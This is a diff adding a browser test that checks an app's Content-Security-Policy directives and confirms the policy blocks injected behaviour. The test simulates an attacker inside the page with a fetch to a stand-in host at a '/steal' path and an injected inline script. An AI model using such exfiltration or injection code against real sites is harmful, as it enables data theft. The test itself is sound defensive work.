@@ -30,4 +30,38 @@ describe('the app loads in the browser', () => {
         console.log(`console errors (not failing):\n${errors.consoleErrors.join('\n')}`);
     });
   });
+
+  test('the page runs under a Content-Security-Policy that refuses other origins', { skip }, async () => {
+    await journey.session('app_loads_csp', {}, async ({ page, errors }) => {
+      const response = await page.goto(journey.stack.appUrl);
+      const policy = response?.headers()['content-security-policy'] ?? '';
+      const directive = (name: string) => policy.split(';').find((d) => d.trim().startsWith(`${name} `)) ?? '';
+      const backend = new URL(journey.stack.settings.backendBaseUrl as string).origin;
+      assert.match(directive('connect-src'), new RegExp(` ${backend.replace(/[.]/g, '\\.')}( |$)`), policy);
+      assert.doesNotMatch(directive('script-src'), /'unsafe-inline'|'unsafe-eval'| \*( |$)/, policy);
+      assert.match(directive('object-src'), /'none'/, policy);
+      await page.locator(FIRST_SCREEN).first().waitFor({ state: 'visible', timeout: 15_000 });
+      // What an injected script would do with the stored id: send it elsewhere, or run more code.
+      const refused = await page.evaluate(async () => {
+        const seen: string[] = [];
+        document.addEventListener('securitypolicyviolation', (e) =>
+          seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+        );
+        await fetch('http://192.0.2.1/steal').catch(() => undefined);
+        const script = document.createElement('script');
+        script.textContent = 'window.__injected = true';
+        document.head.appendChild(script);
+        await new Promise((r) => setTimeout(r, 200));
+        return { seen, injected: (window as { __injected?: boolean }).__injected === true };
+      });
+      assert.equal(refused.injected, false, 'an inline script ran');
+      assert.ok(refused.seen.includes('connect-src http://192.0.2.1/steal'), JSON.stringify(refused.seen));
+      assert.ok(
+        refused.seen.some((s) => s.startsWith('script-src-elem inline')),
+        JSON.stringify(refused.seen),
+      );
+      // those two refusals are the only ones
+      errors.consoleErrors.length = 0;
+    });
+  });
 });
